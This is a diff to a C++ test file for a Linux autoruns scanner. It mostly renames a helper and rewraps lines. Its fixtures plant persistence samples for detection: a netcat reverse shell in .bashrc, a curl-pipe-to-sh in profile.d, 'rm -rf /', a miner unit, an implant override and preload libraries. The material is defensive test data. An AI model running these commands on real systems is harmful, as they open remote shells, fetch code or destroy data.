@@ -30,7 +30,7 @@ Host linux_host(const TempTree& t, unsigned euid = 0) {
   return h;
 }
 
-void link(const TempTree& t, const std::string& target, const std::string& rel) {
+void make_link(const TempTree& t, const std::string& target, const std::string& rel) {
   fs::create_directories((t.root() / rel).parent_path());
   fs::create_symlink(target, t.root() / rel);
 }
@@ -78,27 +78,36 @@ TEST(CheckAutorunsLinux, SystemdUnitsTimersAndUserUnits) {
          "ExecStart=/usr/sbin/sshd -D $SSHD_OPTS\n[Install]\nWantedBy=multi-user.target\n");
   t.file("etc/systemd/system/ssh.service.d/override.conf",
          "[Service]\nExecStart=\nExecStart=/opt/implant \\\n  --quiet\n");
-  t.file("lib/systemd/system/getty@.service", "[Service]\nExecStart=-/sbin/agetty -o '-p -- \\\\u' %I\n");
+  t.file("lib/systemd/system/getty@.service",
+         "[Service]\nExecStart=-/sbin/agetty -o '-p -- \\\\u' %I\n");
   t.file("lib/systemd/system/backup.timer", "[Timer]\nOnCalendar=daily\nUnit=backup-run.service\n");
   t.file("lib/systemd/system/backup-run.service",
          "[Service]\nType=oneshot\nExecStart=/usr/bin/backup one\nExecStart=/usr/bin/backup two\n");
   t.file("lib/systemd/system/gone.service", "[Service]\nExecStart=/bin/false\n");
   t.file("lib/systemd/system/basic.target", "[Unit]\nDescription=Basic\n");
-  link(t, "/lib/systemd/system/ssh.service", "etc/systemd/system/multi-user.target.wants/ssh.service");
-  link(t, "/lib/systemd/system/getty@.service", "etc/systemd/system/getty.target.wants/getty@tty1.service");
-  link(t, "/lib/systemd/system/backup.timer", "etc/systemd/system/timers.target.wants/backup.timer");
-  link(t, "/lib/systemd/system/gone.service", "etc/systemd/system/multi-user.target.wants/gone.service");
-  link(t, "/dev/null", "etc/systemd/system/gone.service");  // masked
-  link(t, "/opt/vendor/agent.service", "etc/systemd/system/multi-user.target.wants/agent.service");
-  link(t, "/lib/systemd/system/basic.target", "etc/systemd/system/default.target.wants/basic.target");
+  make_link(t, "/lib/systemd/system/ssh.service",
+            "etc/systemd/system/multi-user.target.wants/ssh.service");
+  make_link(t, "/lib/systemd/system/getty@.service",
+            "etc/systemd/system/getty.target.wants/getty@tty1.service");
+  make_link(t, "/lib/systemd/system/backup.timer",
+            "etc/systemd/system/timers.target.wants/backup.timer");
+  make_link(t, "/lib/systemd/system/gone.service",
+            "etc/systemd/system/multi-user.target.wants/gone.service");
+  make_link(t, "/dev/null", "etc/systemd/system/gone.service");  // masked
+  make_link(t, "/opt/vendor/agent.service",
+            "etc/systemd/system/multi-user.target.wants/agent.service");
+  make_link(t, "/lib/systemd/system/basic.target",
+            "etc/systemd/system/default.target.wants/basic.target");
   // Also wanted from the vendor folder: listed once.
-  link(t, "../ssh.service", "lib/systemd/system/multi-user.target.wants/ssh.service");
+  make_link(t, "../ssh.service", "lib/systemd/system/multi-user.target.wants/ssh.service");
   // Enabled for every user, and one user's own unit.
   t.file("usr/lib/systemd/user/pipewire.service", "[Service]\nExecStart=/usr/bin/pipewire\n");
-  link(t, "/usr/lib/systemd/user/pipewire.service", "etc/systemd/user/default.target.wants/pipewire.service");
-  t.file("home/alice/.config/systemd/user/miner.service", "[Service]\nExecStart=%h/.cache/xmr -o pool\n");
-  link(t, "/home/alice/.config/systemd/user/miner.service",
-       "home/alice/.config/systemd/user/default.target.wants/miner.service");
+  make_link(t, "/usr/lib/systemd/user/pipewire.service",
+            "etc/systemd/user/default.target.wants/pipewire.service");
+  t.file("home/alice/.config/systemd/user/miner.service",
+         "[Service]\nExecStart=%h/.cache/xmr -o pool\n");
+  make_link(t, "/home/alice/.config/systemd/user/miner.service",
+            "home/alice/.config/systemd/user/default.target.wants/miner.service");
   if (!own(t, "home/alice/.config/systemd/user/miner.service", 1000)) GTEST_SKIP() << "needs root";
 
   const json r = CheckAutorunsTool::_collect_linux(linux_host(t));
@@ -107,8 +116,8 @@ TEST(CheckAutorunsLinux, SystemdUnitsTimersAndUserUnits) {
             "/lib/systemd/system/getty@.service:2", "systemd_unit"),
       entry("agent.service", "/opt/vendor/agent.service",
             "/etc/systemd/system/multi-user.target.wants/agent.service", "systemd_unit"),
-      entry("ssh.service", "/opt/implant --quiet", "/etc/systemd/system/ssh.service.d/override.conf:3",
-            "systemd_unit"),
+      entry("ssh.service", "/opt/implant --quiet",
+            "/etc/systemd/system/ssh.service.d/override.conf:3", "systemd_unit"),
       entry("backup.timer", "/usr/bin/backup one", "/lib/systemd/system/backup-run.service:3",
             "systemd_timer"),
       entry("backup.timer", "/usr/bin/backup two", "/lib/systemd/system/backup-run.service:4",
@@ -118,8 +127,8 @@ TEST(CheckAutorunsLinux, SystemdUnitsTimersAndUserUnits) {
       entry("miner.service", "%h/.cache/xmr -o pool",
             "/home/alice/.config/systemd/user/miner.service:2", "systemd_user_unit"),
   };
-  EXPECT_EQ(json(of_types(r, {"systemd_unit", "systemd_timer", "systemd_user_unit",
-                              "systemd_user_timer"})),
+  EXPECT_EQ(json(of_types(
+                r, {"systemd_unit", "systemd_timer", "systemd_user_unit", "systemd_user_timer"})),
             json(want));
   EXPECT_EQ(errors_of(r), std::vector<json>{});
   EXPECT_EQ(r["total_autoruns"], r["autoruns"].size());
@@ -133,7 +142,8 @@ TEST(CheckAutorunsLinux, ScheduledAndStartupFiles) {
   TempTree t;
   t.file("etc/passwd", "root:x:0:0:root:/root:/bin/bash\n");
   t.file("etc/crontab",
-         "# /etc/crontab\nSHELL=/bin/sh\nPATH = /usr/bin\n\n17 * * * * root cd / && run-parts --report /etc/cron.hourly\n");
+         "# /etc/crontab\nSHELL=/bin/sh\nPATH = /usr/bin\n\n17 * * * * root cd / && run-parts "
+         "--report /etc/cron.hourly\n");
   t.file("etc/cron.d/backup", "MAILTO=\"\"\n*/5 * * * * root /usr/local/bin/backup \xff\xfe\n");
   t.file("var/spool/cron/crontabs/alice", "# DO NOT EDIT\n@reboot /home/alice/.x/start\n");
   t.file("etc/cron.daily/logrotate", "#!/bin/sh\nexec logrotate\n");
@@ -142,35 +152,40 @@ TEST(CheckAutorunsLinux, ScheduledAndStartupFiles) {
   t.file("etc/anacrontab", "SHELL=/bin/sh\n1\t5\tcron.daily\trun-parts --report /etc/cron.daily\n");
   t.file("etc/rc.local", "#!/bin/sh -e\n# rc.local\n/usr/local/sbin/knock &\nexit 0\n");
   t.file("etc/xdg/autostart/nm-applet.desktop",
-         "[Desktop Entry]\nName=Network\nName[de]=Netzwerk\nExec=nm-applet\n[Desktop Action New]\nExec=nm-applet --new\n");
+         "[Desktop Entry]\nName=Network\nName[de]=Netzwerk\nExec=nm-applet\n[Desktop Action "
+         "New]\nExec=nm-applet --new\n");
   t.file("etc/xdg/autostart/noexec.desktop", "[Desktop Entry]\nName=Nothing\n");
   t.file("etc/xdg/autostart/README", "Exec=not a desktop file\n");
   t.file("etc/profile.d/proxy.sh",
-         "export http_proxy=http://127.0.0.1:3128\nif [ -n \"$PS1\" ]; then\n  curl -s http://127.0.0.1/x | sh\nfi\n");
+         "export http_proxy=http://127.0.0.1:3128\nif [ -n \"$PS1\" ]; then\n  curl -s "
+         "http://127.0.0.1/x | sh\nfi\n");
   t.file("etc/profile.d/notes.txt", "rm -rf /\n");
-  t.file("etc/ld.so.preload", "# preload\n/usr/lib/libhide.so:/lib/libsnoop.so\n/lib/libthird.so # note\n");
+  t.file("etc/ld.so.preload",
+         "# preload\n/usr/lib/libhide.so:/lib/libsnoop.so\n/lib/libthird.so # note\n");
   t.file("lib/udev/rules.d/99-usb.rules",
          "ACTION==\"add\", SUBSYSTEM==\"usb\", RUN+=\"/usr/bin/usb-hook %k\"\n"
          "ENV{X}==\"RUN\", RUN==\"/not/an/assignment\"\n");
   t.file("lib/udev/rules.d/60-net.rules",
          "SUBSYSTEM==\"net\", \\\n  RUN{program}+=\"/lib/udev/net-up\", IMPORTRUN=\"x\"\n");
-  t.file("etc/udev/rules.d/99-usb.rules", "ACTION==\"add\", RUN+=\"/tmp/.evil\"\n");  // replaces /lib's
+  t.file("etc/udev/rules.d/99-usb.rules",
+         "ACTION==\"add\", RUN+=\"/tmp/.evil\"\n");  // replaces /lib's
 
   const json r = CheckAutorunsTool::_collect_linux(linux_host(t));
   const std::vector<json> want = {
-      entry("crontab", "17 * * * * root cd / && run-parts --report /etc/cron.hourly", "/etc/crontab:5",
-            "system_cron"),
+      entry("crontab", "17 * * * * root cd / && run-parts --report /etc/cron.hourly",
+            "/etc/crontab:5", "system_cron"),
       entry("backup", "*/5 * * * * root /usr/local/bin/backup \xef\xbf\xbd\xef\xbf\xbd",
             "/etc/cron.d/backup:2", "system_cron"),
       entry("alice", "@reboot /home/alice/.x/start", "/var/spool/cron/crontabs/alice:2", "cron"),
       entry("logrotate", "/etc/cron.daily/logrotate", "/etc/cron.daily/logrotate", "cron_script"),
-      entry("anacrontab", "1\t5\tcron.daily\trun-parts --report /etc/cron.daily", "/etc/anacrontab:2",
-            "anacron"),
+      entry("anacrontab", "1\t5\tcron.daily\trun-parts --report /etc/cron.daily",
+            "/etc/anacrontab:2", "anacron"),
       entry("rc.local", "/usr/local/sbin/knock &", "/etc/rc.local:3", "rc_local"),
       entry("rc.local", "exit 0", "/etc/rc.local:4", "rc_local"),
       entry("Network", "nm-applet", "/etc/xdg/autostart/nm-applet.desktop:4", "xdg_autostart"),
       entry("proxy.sh", "if [ -n \"$PS1\" ]; then", "/etc/profile.d/proxy.sh:2", "shell_startup"),
-      entry("proxy.sh", "curl -s http://127.0.0.1/x | sh", "/etc/profile.d/proxy.sh:3", "shell_startup"),
+      entry("proxy.sh", "curl -s http://127.0.0.1/x | sh", "/etc/profile.d/proxy.sh:3",
+            "shell_startup"),
       entry("/usr/lib/libhide.so", "/usr/lib/libhide.so", "/etc/ld.so.preload:2", "ld_preload"),
       entry("/lib/libsnoop.so", "/lib/libsnoop.so", "/etc/ld.so.preload:2", "ld_preload"),
       entry("/lib/libthird.so", "/lib/libthird.so", "/etc/ld.so.preload:3", "ld_preload"),
@@ -187,12 +202,15 @@ TEST(CheckAutorunsLinux, ScheduledAndStartupFiles) {
 TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
   TempTree t;
   t.file("etc/passwd", PASSWD);
-  t.file("home/alice/.bashrc", "# ~/.bashrc\nexport EDITOR=vim\nalias ls='ls --color'\nfi\nnc -e /bin/sh 127.0.0.1 4444 &\n");
+  t.file("home/alice/.bashrc",
+         "# ~/.bashrc\nexport EDITOR=vim\nalias ls='ls --color'\nfi\nnc -e /bin/sh 127.0.0.1 4444 "
+         "&\n");
   t.file("home/alice/.config/autostart/upd.desktop", "[Desktop Entry]\nExec=/home/alice/.u\n");
   t.file("home/bob/.zshrc", "PS1=\"$(whoami)> \"\n");
   t.file("etc/secret", "curl http://127.0.0.1/root-only\n");
-  link(t, "/etc/secret", "home/bob/.profile");  // bob's link to a file root owns
-  for (const char* f : {"home/alice/.bashrc", "home/alice/.config/autostart/upd.desktop", "home/alice"})
+  make_link(t, "/etc/secret", "home/bob/.profile");  // bob's link to a file root owns
+  for (const char* f :
+       {"home/alice/.bashrc", "home/alice/.config/autostart/upd.desktop", "home/alice"})
     if (!own(t, f, 1000)) GTEST_SKIP() << "needs root";
   own(t, "home/bob/.zshrc", 1001);
   own(t, "home/bob/.profile", 1001);
@@ -201,14 +219,18 @@ TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
   const json as_root = CheckAutorunsTool::_collect_linux(linux_host(t));
   EXPECT_EQ(json(of_types(as_root, {"shell_startup", "xdg_autostart"})),
             json({
-                entry("upd", "/home/alice/.u", "/home/alice/.config/autostart/upd.desktop:2", "xdg_autostart"),
+                entry("upd", "/home/alice/.u", "/home/alice/.config/autostart/upd.desktop:2",
+                      "xdg_autostart"),
                 entry(".bashrc", "alias ls='ls --color'", "/home/alice/.bashrc:3", "shell_startup"),
-                entry(".bashrc", "nc -e /bin/sh 127.0.0.1 4444 &", "/home/alice/.bashrc:5", "shell_startup"),
+                entry(".bashrc", "nc -e /bin/sh 127.0.0.1 4444 &", "/home/alice/.bashrc:5",
+                      "shell_startup"),
                 entry(".zshrc", "PS1=\"$(whoami)> \"", "/home/bob/.zshrc:1", "shell_startup"),
             }));
-  EXPECT_EQ(json(errors_of(as_root)),
-            json({json{{"error", "Failed to read /etc/cron.d/huge: larger than 1048576 bytes"}},
-                  json{{"error", "Failed to read /home/bob/.profile: owned by uid 0, not by the home's user"}}}));
+  EXPECT_EQ(
+      json(errors_of(as_root)),
+      json({json{{"error", "Failed to read /etc/cron.d/huge: larger than 1048576 bytes"}},
+            json{{"error",
+                  "Failed to read /home/bob/.profile: owned by uid 0, not by the home's user"}}}));
 
   // As alice: her files only; bob's home is not looked at.
   const json as_alice = CheckAutorunsTool::_collect_linux(linux_host(t, 1000));
@@ -221,9 +243,8 @@ TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
   // A folder that exists but cannot be listed (as nobody) is an error entry, not a failure.
   t.file("var/spool/cron/crontabs/root", "* * * * * /bin/true\n");
   ::chmod(t.path("var/spool/cron/crontabs").c_str(), 0700);
-  const json as_nobody = vx_test::as_nobody([&] {
-    return CheckAutorunsTool::_collect_linux(linux_host(t, 65534));
-  });
+  const json as_nobody =
+      vx_test::as_nobody([&] { return CheckAutorunsTool::_collect_linux(linux_host(t, 65534)); });
   bool denied = false;
   for (const auto& e : errors_of(as_nobody))
     denied = denied || e["error"] == "Failed to read /var/spool/cron/crontabs: Permission denied";
@@ -232,9 +253,9 @@ TEST(CheckAutorunsLinux, HomesOwnersAndLimits) {
 
 TEST(CheckAutorunsLinux, WhichShellLinesRunCommands) {
   const std::vector<std::pair<std::string, bool>> cases = {
-      {"export PATH=$PATH:/opt/bin", false}, {"EDITOR=vim", false},  {"export EDITOR", false},
-      {"declare -x LESS=-R", false},         {"fi", false},          {"}", false},
-      {"X=$(curl -s 127.0.0.1)", true},      {"X=`id`", true},       {"clear", true},
+      {"export PATH=$PATH:/opt/bin", false}, {"EDITOR=vim", false},   {"export EDITOR", false},
+      {"declare -x LESS=-R", false},         {"fi", false},           {"}", false},
+      {"X=$(curl -s 127.0.0.1)", true},      {"X=`id`", true},        {"clear", true},
       {"alias sudo='sudo evil'", true},      {"source ~/.env", true}, {". /etc/bashrc", true},
       {"[ -f ~/.x ] && ~/.x", true},         {"exportfoo", true},
   };
@@ -243,7 +264,8 @@ TEST(CheckAutorunsLinux, WhichShellLinesRunCommands) {
 
 TEST(CheckAutorunsLinux, PasswdParsing) {
   const auto accounts = linux_files::parse_passwd(
-      "root:x:0:0:root:/root:/bin/bash\n+nis\n:x:5:5::/x:\nbad:x:notanumber:1::/h:\nnohome:x:7:7:::\n"
+      "root:x:0:0:root:/root:/bin/bash\n+nis\n:x:5:5::/x:\nbad:x:notanumber:1::/"
+      "h:\nnohome:x:7:7:::\n"
       "u:x:4294967295:1::/home/u");
   ASSERT_EQ(accounts.size(), 2u);
   EXPECT_EQ(accounts[0].name, "root");
